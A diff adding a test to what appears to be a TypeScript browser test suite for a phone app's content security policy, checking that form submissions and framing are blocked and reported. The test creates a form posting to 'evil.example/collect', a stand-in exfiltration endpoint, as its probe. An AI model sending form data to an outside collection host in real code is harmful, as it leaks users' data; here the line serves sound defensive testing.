@@ -88,6 +88,29 @@ describe('the content policy in the phone', () => {
     expect(reports.every((report) => report.startsWith('require-trusted-types-for refused'))).toBe(true);
   });
 
+  it('lets no script send a form anywhere or frame a page, the app’s own included', async () => {
+    const phone = await suite.openPhone();
+    await phone.context.addInitScript(recordViolations);
+    const { page } = phone;
+    await page.goto(suite.server().url);
+    await page.locator('#home').waitFor();
+    await page.evaluate((origin) => {
+      const form = document.createElement('form');
+      form.method = 'post';
+      form.action = 'https://evil.example/collect';
+      document.body.append(form);
+      form.submit();
+      const frame = document.createElement('iframe');
+      frame.src = `${origin}/`;
+      document.body.append(frame);
+    }, suite.server().origin);
+    await page.waitForFunction(() => (window as unknown as { __violations: string[] }).__violations.length >= 2);
+
+    // The page's header and its meta tag each report what they refuse.
+    expect([...new Set((await violations(page)).map((report) => report.split(' ')[0]))].sort()).toEqual(['form-action', 'frame-src']);
+    expect(page.url()).toBe(suite.server().url);
+  });
+
   it('is not broken by the connection-error page either', async () => {
     const phone = await suite.openPhone();
     await phone.context.addInitScript(recordViolations);
